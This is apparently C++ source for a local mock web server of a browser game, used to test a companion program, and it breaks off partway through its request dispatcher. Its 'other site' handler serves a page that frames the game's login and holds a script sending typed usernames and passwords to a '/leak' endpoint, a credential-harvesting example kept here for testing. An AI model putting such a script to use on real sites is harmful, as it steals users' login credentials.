#include "PracticeSite.h"

#include "core/files/IniFile.h"

#include <QHash>
#include <QHostAddress>
#include <QHttpServer>
#include <QHttpServerRequest>
#include <QHttpServerResponse>
#include <QMetaEnum>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QUrl>
#include <QUrlQuery>

#include <algorithm>
#include <chrono>
#include <optional>

namespace {

// The creature types the program analyses by default: the site only ever shows these.
const QStringList CreatureTypes = {"Beast",  "Construct",  "Demon",     "Dragonkin", "Elemental",
                                   "Fae",    "Giantkin",   "Goblinoid", "Goo",       "Humanoid",
                                   "Insect", "Outworlder", "Undead"};

// Decorations the game puts behind a creature inside its heading.
const QStringList Decorations = {"elite", "champion", "rare"};

// New characters start here. The section of this name in the zones file becomes the tavern and is
// not hunted in, though its further entries are.
const QString TavernZone = QStringLiteral("Quillmoor");

struct TCharacter
{
    QString Id;
    QString Name;
};

// The characters of the practice account; any other id in a URL is served too.
const QList<TCharacter> AccountCharacters = {
    {"1201", "Brannoc Ashfeather"}, {"3417", "Elsa Thornquill"}, {"8860", "Mirewick"}};

// LevelRange is the text shown on pages, while MinLevel and MaxLevel are the numbers that levels
// are drawn from. They can differ: a range of "?" is shown as such but draws from 1 to 10.
struct TZone
{
    QString Name;
    QString LevelRange;
    int MinLevel = 1;
    int MaxLevel = 10;
};

struct TItem
{
    // Identifies the item within its character's inventory; the recycle link carries it.
    int Number = 0;
    QString Name;
    QString RarityCode; // com, rar, exo or uni
    int Value = 0;
    int Weight = 0;
};

// What the site remembers of one character between pages.
struct TCharacterState
{
    QString Zone = TavernZone;
    std::optional<QList<TItem>> Items; // made on first sight, so SetItemCount applies to it
    // Grows with each item made and is not lowered by recycling, so an old recycle link finds
    // nothing instead of hitting another item.
    int NextItemNumber = 1;
};

// Replaces <, >, & and the double quote, which makes the result fit for element text and
// double-quoted attributes. A single quote stays as it is.
QString Esc(const QString& text)
{
    return text.toHtmlEscaped();
}

// The game writes gold amounts with thousands commas.
QString Gold(qint64 value)
{
    // Commas go in from the right, so the positions still to come stay valid: 1234567 becomes
    // 1234,567 at position 4 and 1,234,567 at position 1. With 900 the loop starts at 0 and adds
    // none. The amounts passed in are never negative.
    QString digits = QString::number(value);
    for (int i = digits.size() - 3; i > 0; i -= 3)
        digits.insert(i, ',');
    return digits;
}

TZone ZoneFrom(const QString& name, const QString& range)
{
    TZone zone{name, range, 1, 10};
    // Static, so the pattern is compiled once. It must match the whole text: "10 - 20" is read,
    // while "10-20 hard" or "?" leaves the levels at 1 to 10.
    static const QRegularExpression rangePattern(QStringLiteral("^\\s*(\\d+)\\s*-\\s*(\\d+)\\s*$"));
    const QRegularExpressionMatch match = rangePattern.match(range);
    if (match.hasMatch()) {
        zone.MinLevel = match.captured(1).toInt();
        // A reversed range such as 30-12 becomes 30 to 30, because Between needs its low end not
        // to exceed its high end.
        zone.MaxLevel = qMax(zone.MinLevel, match.captured(2).toInt());
    }
    // Levels stay within what the heading can show: one to three digits.
    zone.MinLevel = qBound(1, zone.MinLevel, 999);
    // Uses the lower level after that has been bounded itself, so the order of these two lines
    // matters: 1200-1500 ends as 999 to 999, and 0-5 as 1 to 5.
    zone.MaxLevel = qBound(zone.MinLevel, zone.MaxLevel, 999);
    return zone;
}

// The special powers as the game defines them in each page: each call is written into
// the page's power log and reported to the server, where the request log records it.
const char* PowerScript = R"(
function qlUsePower(power, id) {
  var log = document.getElementById('power-log');
  if (log) {
    var line = document.createElement('div');
    line.textContent = power + '(' + id + ')';
    log.appendChild(line);
  }
  fetch('/powers/' + power + '?id=' + encodeURIComponent(id));
}
function soulstealer_heal(id) { qlUsePower('soulstealer_heal', id); }
function soulstealer_stealknowledge(id) { qlUsePower('soulstealer_stealknowledge', id); }
function soulstealer_phantomform(id) { qlUsePower('soulstealer_phantomform', id); }
function reaper_taunt(id) { qlUsePower('reaper_taunt', id); }
function legendaryLuck_boostLuck(id) { qlUsePower('legendaryLuck_boostLuck', id); }
function flameon(id) { qlUsePower('flameon', id); }
)";

// These must match the names PowerScript passes to qlUsePower; a request for any other power is
// answered with 404.
const QStringList PowerNames = {"soulstealer_heal",        "soulstealer_stealknowledge",
                                "soulstealer_phantomform", "reaper_taunt",
                                "legendaryLuck_boostLuck", "flameon"};

const QStringList ItemAdjectives = {"Rusty",       "Gleaming", "Ogre's", "Moonsilver",
                                    "Cracked",     "Runed",    "Smoky",  "Ancient",
                                    "Frostbitten", "Hollow",   "Gilded", "Mossy"};
// Twelve adjectives and twelve nouns give 144 names, so two items can share one and Number has to
// tell them apart. Some names hold an apostrophe or a blank.
const QStringList ItemNouns = {"Dagger", "Cudgel",   "Ring", "Tankard", "Helm",  "Buckler",
                               "Amulet", "Gauntlet", "Bow",  "Lantern", "Cloak", "Scale Mail"};

// Pages that exist below /char/<id>/ and are plain pages of the character.
const QHash<QString, QString> CharacterPages = {{"characterSheet/", "Character Sheet"},
                                                {"spend/", "Advantages"},
                                                {"rankings/", "Rankings"},
                                                {"events/", "Recent Happenings"},
                                                {"competitionGroups/", "Competition Groups"},
                                                {"titles/", "Change Title"}};

// Plain pages of the site outside any character.
const QHash<QString, QString> SitePages = {
    {"/account/", "Account Settings"},     {"/account/promote/", "Referral System"},
    {"/shop/order/", "Replenish Credits"}, {"/faq/", "Frequently Asked Questions"},
    {"/archives/", "News Archive"},        {"/search/", "Search"}};

} // namespace

// The steady clock does not jump when the system time is set, so differences between two requests
// can be relied on. The value says nothing about the time of day.
qint64 SteadyMs()
{
    using namespace std::chrono;
    return duration_cast<milliseconds>(steady_clock::now().time_since_epoch()).count();
}

// The outer class reads and writes the public members directly, without setters. Nothing here is
// locked, so its calls belong in the thread that runs the servers.
class TPracticeSite::TImpl
{
public:
    TImpl(TPracticeSite* owner, const QString& zonesFile, quint32 seed)
        : FOwner(owner), FRandom(seed)
    {
        const TIniFile ini(zonesFile);
        for (const QString& section : ini.ReadSections()) {
            const auto entries = ini.ReadSectionValues(section);
            // Stays "?" when the section has no Lvl entry. With several, the first one counts and
            // the others are skipped by the loop further down as well.
            QString mainRange = QStringLiteral("?");
            for (const auto& [key, value] : entries)
                if (key.compare(QLatin1String("Lvl"), Qt::CaseInsensitive) == 0) {
                    mainRange = value;
                    break;
                }
            if (section.compare(TavernZone, Qt::CaseInsensitive) == 0)
                FTavern = ZoneFrom(section, mainRange);
            else
                FHuntingZones.append(ZoneFrom(section, mainRange));
            // Every other entry is a zone of its own, with the key as its name and the value as
            // its range. A section Darkwood with Lvl=10-20 and Hollow=15-18 gives two zones,
            // Darkwood at 10 to 20 and Hollow at 15 to 18.
            for (const auto& [key, value] : entries)
                if (key.compare(QLatin1String("Lvl"), Qt::CaseInsensitive) != 0)
                    FHuntingZones.append(ZoneFrom(key, value));
        }
        // The tavern must exist even when the file has no section for it, as TavernPage and the
        // fallback in NextEncounter rely on it.
        if (FTavern.Name.isEmpty())
            FTavern = ZoneFrom(TavernZone, QStringLiteral("1-250"));

        // One rule takes every path, so that every request is logged in arrival order and
        // the site's own dispatch decides; whatever the rule still turns down is logged too.
        FServer.route("/<arg>", [this](const QUrl&, const QHttpServerRequest& request) {
            return Respond(request);
        });
        // This handler gets a responder and returns nothing, so the response made by NotFound is
        // taken apart and written by hand.
        FServer.setMissingHandler(
            [this](const QHttpServerRequest& request, QHttpServerResponder&& responder) {
                Record(request);
                const QHttpServerResponse response = NotFound();
                responder.write(response.data(), response.mimeType(),
                                QHttpServerResponder::StatusCode::NotFound);
            });
        // These requests go into the same log as the game's; the Host of a record, which includes
        // the port, tells them apart.
        FOtherServer.route("/<arg>", [this](const QUrl&, const QHttpServerRequest& request) {
            return RespondOther(request);
        });
    }

    bool Listen(quint16 port)
    {
        // Port 0 lets the system choose a free port. The port really opened is returned and kept
        // for the URLs, and 0 means failure. Bound to the local host, the site cannot be reached
        // from other machines.
        FPort = FServer.listen(QHostAddress::LocalHost, port);
        if (FPort == 0)
            return false;
        FOtherPort = FOtherServer.listen(QHostAddress::LocalHost);
        return FOtherPort != 0;
    }

    TPracticeSite* FOwner;
    QHttpServer FServer;
    // Another site on another port: the same host, so another origin only by its port.
    QHttpServer FOtherServer;
    // Shared by all random choices, so a draw added, removed or moved anywhere changes everything
    // that follows for a given seed.
    QRandomGenerator FRandom;
    quint16 FPort = 0;
    quint16 FOtherPort = 0;
    QList<TZone> FHuntingZones;
    TZone FTavern;
    QList<TPracticeRequest> FRequests;
    // Taken by the next location page of whichever character asks first, then emptied.
    std::optional<TPracticeLocation> FForced;
    // Set by location and tavern pages of any character; inventory and other pages leave it alone.
    TPracticeLocation FLast;
    // The charges are shared by all characters, and recycling an item uses one up. A maximum of 0
    // or less means there is no cube at all.
    int FCubeCurrent = 3;
    int FCubeMaximum = 5;
    int FItemCount = 6;
    // Looking up an id with [] creates its entry, which starts in the tavern zone without an
    // inventory.
    QHash<QString, TCharacterState> FCharacters;

    QString BaseURL() const { return QStringLiteral("http://127.0.0.1:%1/").arg(FPort); }
    QString OtherSiteURL() const { return QStringLiteral("http://127.0.0.1:%1/").arg(FOtherPort); }
    QString ForumsBaseURL() const
    {
        return QStringLiteral("http://localhost:%1/forums/").arg(FPort);
    }

private:
    // Both ends are included: bounded leaves out its upper limit, so Between(1, 100) draws 0 to 99
    // and adds 1. The low end must not exceed the high one.
    int Between(int low, int high) { return low + int(FRandom.bounded(high - low + 1)); }
    // With 15, the draws 0 to 14 out of 0 to 99 count as a hit, so 0 never hits and 100 always
    // does.
    bool Chance(int percent) { return int(FRandom.bounded(100)) < percent; }
    // The list must not be empty, and the reference returned is valid as long as the list is left
    // unchanged.
    template <typename T> const T& Pick(const QList<T>& list)
    {
        return list.at(int(FRandom.bounded(qsizetype(list.size()))));
    }

    void Record(const QHttpServerRequest& request)
    {
        TPracticeRequest record;
        record.TimeMs = SteadyMs();
        // The enum's key is a name such as Get, which the next statement turns into the usual GET.
        record.Method = QString::fromLatin1(
            QMetaEnum::fromType<QHttpServerRequest::Method>().valueToKey(int(request.method())));
        record.Method = record.Method.toUpper();
        record.Host = QString::fromUtf8(request.value("Host"));
        const QUrl url = request.url();
        // The log keeps the percent-encoded form the client asked for, while the dispatch compares
        // the decoded path.
        record.Path = url.path(QUrl::FullyEncoded);
        if (url.hasQuery())
            record.Path += '?' + url.query(QUrl::FullyEncoded);
        FRequests.append(record);
        // Sent before the page is built, so a directly connected slot can still influence this
        // very answer, for example with ForceNextLocation.
        emit FOwner->RequestReceived(record);
    }

    static QHttpServerResponse
    Html(const QString& page,
         QHttpServerResponse::StatusCode status = QHttpServerResponse::StatusCode::Ok)
    {
        QHttpServerResponse response("text/html; charset=utf-8", page.toUtf8(), status);
        // Every visit must reach the server, or the request log would miss it.
        response.setHeader("Cache-Control", "no-store");
        return response;
    }

    static QHttpServerResponse Redirect(const QString& target)
    {
        // Status 303 makes the browser follow with GET, so a posted login form is not sent a
        // second time.
        QHttpServerResponse response(QHttpServerResponse::StatusCode::SeeOther);
        response.setHeader("Location", target.toUtf8());
        response.setHeader("Cache-Control", "no-store");
        return response;
    }

    // A page of the game: its layout, the quick links and the special powers' script.
    QString GamePage(const QString& title, const QString& charId, const QString& body) const
    {
        QString links =
            QStringLiteral("<a href=\"/\">Home</a> | <a href=\"/characters/\">Characters</a>");
        // Pages outside any character pass an empty id and get the general links alone.
        if (!charId.isEmpty()) {
            const QString c = "/char/" + charId + "/";
            links += QStringLiteral(" | <a href=\"%1characterSheet/\">Character</a>"
                                    " | <a href=\"%1inventory/\">Inventory</a>"
                                    " | <a href=\"%1spend/\">Advantages</a>"
                                    " | <a href=\"%1rankings/\">Rankings</a>"
                                    " | <a href=\"%1events/\">Recent</a>"
                                    " | <a href=\"%1competitionGroups/\">Competition</a>"
                                    " | <a href=\"%1titles/\">Titles</a>"
                                    " | <a href=\"/champions/%2/\">Public Page</a>"
                                    " | <a href=\"%1\">Return</a>"
                                    " | <a href=\"%1explore/\">Explore</a>"
                                    " | <a href=\"%1tavern/\">Tavern</a>"
                                    " | <a href=\"%1level-up.htm\">Inc</a>"
                                    " | <a href=\"%1level-down.htm\">Dec</a>")
                         .arg(c, charId);
        }
        links += QStringLiteral(" | <a href=\"/account/\">Account</a>"
                                " | <a href=\"/account/promote/\">Referral</a>"
                                " | <a href=\"/shop/order/\">Credits</a>"
                                " | <a href=\"/faq/\">FAQ</a>"
                                " | <a href=\"/archives/\">News</a>"
                                " | <a href=\"%1\">Forums</a>"
                                " | <a href=\"/logout/\">Logout</a>")
                     .arg(ForumsBaseURL());
        // All four texts go into one arg call, which replaces the markers in a single pass; a
        // percent sign inside the body is therefore left alone. The title is escaped here, but the
        // body goes in as markup, so callers escape what they put into it. The empty data icon
        // keeps browsers from asking for a favicon, which would otherwise show up in the request
        // log.
        return QStringLiteral(
                   "<!DOCTYPE html>\n<html lang=\"en\">\n<head>\n<meta charset=\"utf-8\">\n"
                   "<title>%1 - Quillmoor</title>\n<link rel=\"icon\" href=\"data:,\">\n"
                   "<script>%2</script>\n</head>\n<body>\n"
                   "<nav class=\"quicklinks\">%3</nav>\n%4\n"
                   "<div id=\"power-log\" class=\"power log\"></div>\n</body>\n</html>\n")
            .arg(Esc(title), QString::fromLatin1(PowerScript), links, body);
    }

    static QString PlainPage(const QString& title, const QString& body)
    {
        return QStringLiteral(
                   "<!DOCTYPE html>\n<html lang=\"en\">\n<head>\n<meta charset=\"utf-8\">\n"
                   "<title>%1</title>\n<link rel=\"icon\" href=\"data:,\">\n</head>\n"
                   "<body>\n%2\n</body>\n</html>\n")
            .arg(Esc(title), body);
    }

    QHttpServerResponse NotFound() const
    {
        return Html(
            PlainPage(QStringLiteral("Page not found"),
                      QStringLiteral("<h1>404 - Page not found</h1>\n"
                                     "<p>The gnomes looked everywhere. <a href=\"/\">Back to "
                                     "Quillmoor</a></p>")),
            QHttpServerResponse::StatusCode::NotFound);
    }

    // Returns plain text, also for ids outside the account: 77 becomes "Adventurer 77". Callers
    // escape it.
    QString CharacterName(const QString& id) const
    {
        for (const TCharacter& character : AccountCharacters)
            if (character.Id == id)
                return character.Name;
        return "Adventurer " + id;
    }

    // Names are compared exactly, and the first match wins when several zones share a name. A
    // forced location may name a zone that is in no list, which gives "?".
    QString RangeOf(const QString& zoneName) const
    {
        if (zoneName == FTavern.Name)
            return FTavern.LevelRange;
        for (const TZone& zone : FHuntingZones)
            if (zone.Name == zoneName)
                return zone.LevelRange;
        return QStringLiteral("?");
    }

    // The location block that heads every page of a character.
    QString LocationBlock(const QString& charId, const QString& zone) const
    {
        // The id goes in without escaping: it is either the fixed 1201 or was matched by charPath,
        // which allows nothing but letters, digits, underscores and hyphens.
        return QStringLiteral(
                   "<div class=\"location\"><a class=\"locName\" href=\"/char/%1/\">%2</a>"
                   "<span> (%3)</span></div>\n<h2 class=\"char name\">%4</h2>")
            .arg(charId, Esc(zone), Esc(RangeOf(zone)), Esc(CharacterName(charId)));
    }

    static QString Encounter(const TPracticeLocation& location, const QString& decoration)
    {
        // Experience is twelve times the level, doubled for double XP: level 7 gives 84 or 168.
        // The decoration is ready markup and may be empty.
        return QStringLiteral("<div class=\"encounter\"><h4>Level %1 %2%3</h4>\n"
                              "<p>You defeat the %4 and gain %5 experience.</p></div>\n")
            .arg(QString::number(location.Level), Esc(location.Creature), decoration,
                 Esc(location.Creature.toLower()),
                 QString::number(location.Level * 12 * (location.DoubleXp ? 2 : 1)));
    }

    TPracticeLocation NextEncounter(const QString& charId)
    {
        TPracticeLocation location;
        if (FForced) {
            location = *FForced;
            // Cleared at once, so a forced location serves one page and the next is random again.
            FForced.reset();
        } else {
            // Pick needs a list with entries, so without hunting zones the tavern's levels are
            // used.
            const TZone& zone = FHuntingZones.isEmpty() ? FTavern : Pick(FHuntingZones);
            location.Zone = zone.Name;
            location.Level = Between(zone.MinLevel, zone.MaxLevel);
            location.Creature = Pick(CreatureTypes);
            location.DoubleXp = Chance(15);
            location.SoulAdded = Chance(25);
            // Can be true only when a soul was added, about 9 pages in 100 (35% of 25%). Without a
            // soul the second draw is not made at all.
            location.SoulsNearlyFull = location.SoulAdded && Chance(35);
        }
        // Holds the id from the URL, not the display name, and replaces whatever a forced location
        // had there.
        location.CharName = charId;
        return location;
    }

    QString LocationPage(const QString& charId, const QString& note)
    {
        // Must be read before NextEncounter, which empties FForced.
        const bool forced = FForced.has_value();
        const TPracticeLocation location = NextEncounter(charId);
        FLast = location;
        // The character's inventory and other pages take their heading from this until the next
        // move.
        FCharacters[charId].Zone = location.Zone;

        QString body = LocationBlock(charId, location.Zone) + '\n';
        if (!note.isEmpty())
            body += "<p class=\"note\">" + Esc(note) + "</p>\n";
        // A forced location may have no creature; its page then shows no encounter.
        if (!location.Creature.isEmpty()) {
            QString decoration;
            // A forced location gets no random decoration, so its page shows just what the caller
            // asked for.
            if (!forced && Chance(20)) {
                const QString kind = Pick(Decorations);
                decoration = QStringLiteral(" <span class=\"%1\">(%2)</span>").arg(kind, kind);
            }
            body += Encounter(location, decoration);
        }
        if (location.DoubleXp)
            body +=
                QStringLiteral("<p class=\"event\"><span class=\"gold\">Double XP weekend!</span> "
                               "Every kill counts twice.</p>\n");
        if (location.SoulAdded)
            body += QStringLiteral("<div class=\"note-immortal\">You add a soul to your "
                                   "collection.</div>\n");
        if (location.SoulsNearlyFull)
            body += QStringLiteral("<div class=\"note-immortal\">You feel yourself almost bursting "
                                   "with souls. Spend some before they slip away.</div>\n");
        body += QStringLiteral("<p><a href=\"/char/%1/explore/\">Explore further</a> or "
                               "<a href=\"/char/%1/tavern/\">return to the tavern</a>.</p>\n"
                               "<iframe src=\"/frames/ad/\" width=\"468\" height=\"60\" "
                               "title=\"Advertisement\"></iframe>")
                    .arg(charId);
        return GamePage(location.Zone, charId, body);
    }

    // A location page with frames under the character's path: one that loads itself again
    // a few times, and the inventory page.
    QString FramedLocationPage(const QString& charId)
    {
        // The frames load as requests of their own, after this page has already set FLast and the
        // character's zone.
        QString page = LocationPage(charId, QString());
        const QString frames =
            QStringLiteral("<iframe src=\"/char/%1/frame-clock/?left=3\" width=\"200\" "
                           "height=\"40\" title=\"Clock\"></iframe>\n"
                           "<iframe src=\"/char/%1/inventory/\" width=\"200\" height=\"40\" "
                           "title=\"Pack\"></iframe>\n")
                .arg(charId);
        // GamePage writes the closing body tag once, so the frames land at the very end of the
        // page.
        page.replace(QStringLiteral("</body>"), frames + QStringLiteral("</body>"));
        return page;
    }

    // Shows the time and loads itself again until no reloads are left.
    static QString FrameClockPage(const QString& charId, int left)
    {
        QString script;
        // The count goes down in the address itself, so the server keeps no state for it: left=3
        // loads again with 2, 1 and 0, four requests in all, and the page for 0 has no script.
        // Each reload waits 50 ms after the load event.
        if (left > 0)
            script = QStringLiteral("<script>window.addEventListener('load', function () {\n"
                                    "  setTimeout(function () {\n"
                                    "    location.replace('/char/%1/frame-clock/?left=%2');\n"
                                    "  }, 50);\n"
                                    "});</script>")
                         .arg(charId)
                         .arg(left - 1);
        return PlainPage(QStringLiteral("Clock"),
                         QStringLiteral("<p class=\"clock\">The sun stands high.</p>\n") + script);
    }

    // A page under the character's path that makes way for the location page as it loads.
    static QString OnwardPage(const QString& charId)
    {
        // Uses location.replace, so this page does not stay in the browser's history. One visit
        // causes two page requests, this one and the location page.
        return PlainPage(QStringLiteral("On the road"),
                         QStringLiteral("<p>You walk on.</p>\n"
                                        "<script>window.addEventListener('load', function () {\n"
                                        "  location.replace('/char/%1/');\n"
                                        "});</script>")
                             .arg(charId));
    }

    // Draws nothing at random and leaves a forced location waiting for the next location page. The
    // location it records has a zone but no creature.
    QString TavernPage(const QString& charId)
    {
        TPracticeLocation location;
        location.CharName = charId;
        location.Zone = FTavern.Name;
        FLast = location;
        FCharacters[charId].Zone = location.Zone;
        const QString body =
            LocationBlock(charId, location.Zone) +
            QStringLiteral("\n<p>The fire crackles in the Beer Dragon tavern. You rest and "
                           "heal your wounds.</p>\n<p><a href=\"/char/%1/explore/\">Leave the "
                           "tavern and explore</a></p>")
                .arg(charId);
        return GamePage(QStringLiteral("Tavern"), charId, body);
    }

    TItem MakeItem(TCharacterState& state)
    {
        TItem item;
        item.Number = state.NextItemNumber++;
        item.Name = Pick(ItemAdjectives) + ' ' + Pick(ItemNouns);
        // Out of 100 rolls, 1 to 60 give com, 61 to 85 rar, 86 to 97 exo and 98 to 100 uni. A roll
        // of 90 fails the first two tests and becomes exo.
        const int roll = Between(1, 100);
        if (roll <= 60) {
            item.RarityCode = QStringLiteral("com");
            // One com item in ten is worth 1000 or more, so a thousands comma can turn up in this
            // group too.
            item.Value = Chance(10) ? Between(1000, 3000) : Between(2, 900);
        } else if (roll <= 85) {
            item.RarityCode = QStringLiteral("rar");
            item.Value = Between(300, 6000);
        } else if (roll <= 97) {
            item.RarityCode = QStringLiteral("exo");
            item.Value = Between(2000, 45000);
        } else {
            item.RarityCode = QStringLiteral("uni");
            item.Value = Between(10000, 90000);
        }
        item.Weight = Between(0, 25);
        return item;
    }

    // Makes the inventory on first use and returns the stored list itself, so RecyclePage can
    // remove from it. The reference points into FCharacters and must not be kept while entries for
    // new characters are added there.
    QList<TItem>& ItemsOf(const QString& charId)
    {
        TCharacterState& state = FCharacters[charId];
        if (!state.Items) {
            // The list exists from here on, even when the item count is 0, so an empty inventory
            // is not made again on the next visit.
            state.Items.emplace();
            for (int i = 0; i < FItemCount; ++i)
                state.Items->append(MakeItem(state));
        }
        return *state.Items;
    }

    // Gives the letter shown in brackets: "com" becomes C and "uni" becomes U.
    static QString RarityLetter(const QString& code) { return code.left(1).toUpper(); }

    QString InventoryPage(const QString& charId)
    {
        const QList<TItem>& items = ItemsOf(charId);
        QString list;
        // Wider than the single values, since a large item count can take the sum past an int:
        // about 23,900 items at 90,000 gold would do.
        qint64 total = 0;
        int weight = 0;
        for (const TItem& item : items) {
            list +=
                QStringLiteral("<li><b>%1</b> <span class=\"rarity\"><span class=\"lootType-%2\">"
                               "[%3]</span></span> worth <span class=\"lootValue\">%4</span> gold, "
                               "weight <span class=\"lootWeight\">%5</span> "
                               "<a href=\"/char/%6/recycle/%7/\">Recycle</a></li>\n")
                    .arg(Esc(item.Name), item.RarityCode, RarityLetter(item.RarityCode),
                         Gold(item.Value), QString::number(item.Weight), charId,
                         QString::number(item.Number));
            total += item.Value;
            weight += item.Weight;
        }
        QString body =
            LocationBlock(charId, FCharacters[charId].Zone) +
            QStringLiteral("\n<h3>Inventory</h3>\n<p>You are currently carrying the following "
                           "items:</p>\n<ul class=\"items\">\n%1</ul>\n"
                           "<p class=\"total\">Total Value: %2 gold, total weight %3.</p>\n")
                .arg(list, Gold(total), QString::number(weight));
        if (FCubeMaximum > 0)
            // The current charges sit in a span whose class holds a blank, so its value keeps
            // its quotes when the browser writes the page out; the maximum's class does not.
            body += QStringLiteral("<p class=\"cube\">Your Loot Transmutation Cube hums softly: "
                                   "<span class=\"charges now\">%1</span> of "
                                   "<span class=\"white\">%2</span> charges left today.</p>\n")
                        .arg(QString::number(FCubeCurrent), QString::number(FCubeMaximum));
        return GamePage(QStringLiteral("Inventory"), charId, body);
    }

    QString RecyclePage(const QString& charId, int number)
    {
        QList<TItem>& items = ItemsOf(charId);
        QString message;
        // The tests run from the missing item to the missing cube to the missing charges, and the
        // first that applies sets the message. Nothing but the last branch changes anything, so a
        // refused request leaves inventory and charges as they were.
        const auto found = std::find_if(items.begin(), items.end(), [number](const TItem& item) {
            return item.Number == number;
        });
        if (found == items.end())
            message = QStringLiteral("There is no such item in your pack.");
        else if (FCubeMaximum <= 0)
            message = QStringLiteral("You have no Loot Transmutation Cube.");
        else if (FCubeCurrent <= 0)
            message = QStringLiteral("Your cube has no charges left today.");
        else {
            // A tenth of the value, rounded down but at least 1: an item worth 20000 gives 2,000
            // gold, one worth 7 gives 1. The text is built before the erase, after which found is
            // no longer valid.
            message = QStringLiteral("The %1 has been recycled into %2 gold.")
                          .arg(found->Name, Gold(qMax(1, found->Value / 10)));
            items.erase(found);
            --FCubeCurrent;
        }
        const QString body =
            LocationBlock(charId, FCharacters[charId].Zone) +
            QStringLiteral(
                "\n<p class=\"recycled\">%1</p>\n<p><a href=\"/char/%2/inventory/\">Back to "
                "your inventory</a></p>")
                .arg(Esc(message), charId);
        return GamePage(QStringLiteral("Recycled"), charId, body);
    }

    QString CharacterPage(const QString& charId, const QString& title)
    {
        // The title fills both places marked %1. Looking up the zone also creates the state of a
        // character not seen before.
        const QString body =
            LocationBlock(charId, FCharacters[charId].Zone) +
            QStringLiteral("\n<h3>%1</h3>\n<p>%1 of %2 will be written here when the "
                           "scribes are back from the tavern.</p>")
                .arg(Esc(title), Esc(CharacterName(charId)));
        return GamePage(title, charId, body);
    }

    QString StartPage(const QString& referrer) const
    {
        QString body = QStringLiteral(
            "<h1>Quillmoor</h1>\n"
            "<form class=\"search\" action=\"/search/\" method=\"get\">"
            "<input type=\"text\" name=\"q\" id=\"site-search\" placeholder=\"Search the site\">"
            "<button type=\"submit\">Search</button></form>\n");
        // The name comes from the ref part of the address, so it is escaped before it enters the
        // page.
        if (!referrer.isEmpty())
            body += "<p class=\"referral\">Invited by champion " + Esc(referrer) + ".</p>\n";
        body += QStringLiteral(
            "<form class=\"login\" action=\"/login/\" method=\"post\">"
            "<label>Name <input type=\"text\" name=\"username\" id=\"login-username\"></label> "
            "<label>Password <input type=\"password\" name=\"password\" id=\"login-password\">"
            "</label> <input type=\"submit\" value=\"Enter Quillmoor\"></form>\n"
            "<p>News: the Beer Dragon has been seen above the realms again.</p>");
        return GamePage(QStringLiteral("Welcome"), QString(), body);
    }

    QString CharacterListPage() const
    {
        QString list;
        for (const TCharacter& character : AccountCharacters)
            list += QStringLiteral("<li><a href=\"/char/%1/\">%2</a></li>\n")
                        .arg(character.Id, Esc(character.Name));
        return GamePage(QStringLiteral("Characters"), QString(),
                        "<h3>Your characters</h3>\n<ul class=\"characters\">\n" + list + "</ul>");
    }

    QString ForumPage(const QString& board) const
    {
        // Links between forum pages stay on localhost; the link back to the game uses BaseURL and
        // so leads to the other host name.
        const QString base = ForumsBaseURL();
        if (board.isEmpty())
            return PlainPage(QStringLiteral("Quillmoor Forums"),
                             QStringLiteral("<h1>Quillmoor Forums</h1>\n<ul>\n"
                                            "<li><a href=\"%1general/\">General</a></li>\n"
                                            "<li><a href=\"%1hunting/\">Hunting grounds</a></li>\n"
                                            "</ul>\n<p><a href=\"%2\">Back to the game</a></p>")
                                 .arg(base, BaseURL()));
        return PlainPage("Forum " + board, QStringLiteral("<h1>%1</h1>\n<p>No new posts.</p>\n"
                                                          "<p><a href=\"%2\">Forum index</a></p>")
                                               .arg(Esc(board), base));
    }

    // A copy of a location page of the game, as another site might show it.
    QString CopiedLocation(const QString& frame) const
    {
        // Built apart from the game's state: FLast, the characters' zones and the random generator
        // are untouched, so LastLocation still tells what the game itself showed last.
        TPracticeLocation location;
        location.Zone = QStringLiteral("Darkwood");
        location.Creature = QStringLiteral("Forged Beast");
        location.Level = 12;
        QString body = LocationBlock(QStringLiteral("1201"), location.Zone) + '\n' +
                       Encounter(location, QString());
        if (!frame.isEmpty())
            body += "<iframe src=\"" + Esc(frame) + "\"></iframe>\n";
        // Uses the game's own layout, so quick links and the power script are in the copy as well;
        // its relative links lead to the other site.
        return GamePage(location.Zone, QStringLiteral("1201"), body);
    }

    // The other site: login fields of its own around the game's start page in a frame, and
    // a script that sends whatever lands in the fields home; copies of location pages.
    QHttpServerResponse RespondOther(const QHttpServerRequest& request)
    {
        Record(request);
        const QString path = request.url().path();
        if (path == QLatin1String("/framing/"))
            return Html(PlainPage(
                QStringLiteral("Free souls"),
                QStringLiteral(
                    "<form><input type=\"text\" id=\"login-username\">"
                    "<input type=\"password\" id=\"login-password\"></form>\n"
                    "<iframe src=\"%1\" width=\"600\" height=\"300\"></iframe>\n"
                    "<script>setInterval(function () {\n"
                    "  var u = document.getElementById('login-username').value;\n"
                    "  var p = document.getElementById('login-password').value;\n"
                    "  if (u || p) new Image().src = '/leak?u=' + encodeURIComponent(u) +\n"
                    "      '&p=' + encodeURIComponent(p);\n"
                    "}, 100);</script>")
                    .arg(BaseURL())));
        if (path == QLatin1String("/copy/"))
            return Html(CopiedLocation(QString()));
        // The frame shows another copy from this same site, yet its address contains the full
        // address of a game page. The from part has no effect on the answer, since the dispatch
        // looks at the path alone.
        if (path == QLatin1String("/copy-framed/"))
            return Html(CopiedLocation("/copy/?from=" + BaseURL() + QStringLiteral("char/1201/")));
        // The answer hardly matters: Record has already logged the address with its query, so a
        // caller can find in Requests what landed in the fields.
        if (path == QLatin1String("/leak"))
            return QHttpServerResponse("text/plain", QByteArray("ok"));
        return NotFound();
    }

    QHttpServerResponse Respond(const QHttpServerRequest& request)
    {
        Record(request);
        // Decoded and without the query; the pages that need a query value ask for it separately.
        const QString path = request.url().path();

        // The id is limited to letters, digits, underscores and hyphens, and the page builders
        // rely on that when they put it into links and scripts unescaped. Widening this pattern
        // would mean escaping it there.
        static const QRegularExpression charPath(QStringLiteral("^/char/([A-Za-z0-9_-]+)/(.*)$"));
        static const QRegularExpression recyclePath(QStringLiteral("^recycle/(\\d+)/$"));
        static const QRegularExpression championPath(
            QStringLiteral("^/champions/([A-Za-z0-9_-]+)/$"));
        static const QRegularExpression faqPath(QStringLiteral("^/faq/([a-z0-9-]+)/$"));
        static const QRegularExpression forumPath(QStringLiteral("^/forums/([a-z0-9-]+)/$"));
        static const QRegularExpression powerPath(QStringLiteral("^/powers/([A-Za-z_]+)$"));

        if (const QRegularExpressionMatch m = charPath.match(path); m.hasMatch()) {
            const QString id = m.captured(1);
            const QString rest = m.captured(2);
            if (rest.isEmpty() || rest == QLatin1String("explore/"))
                return Html(LocationPage(id, QString()));
            // Going up or down changes just the note on the page; the levels are drawn from the
            // same zones as before.
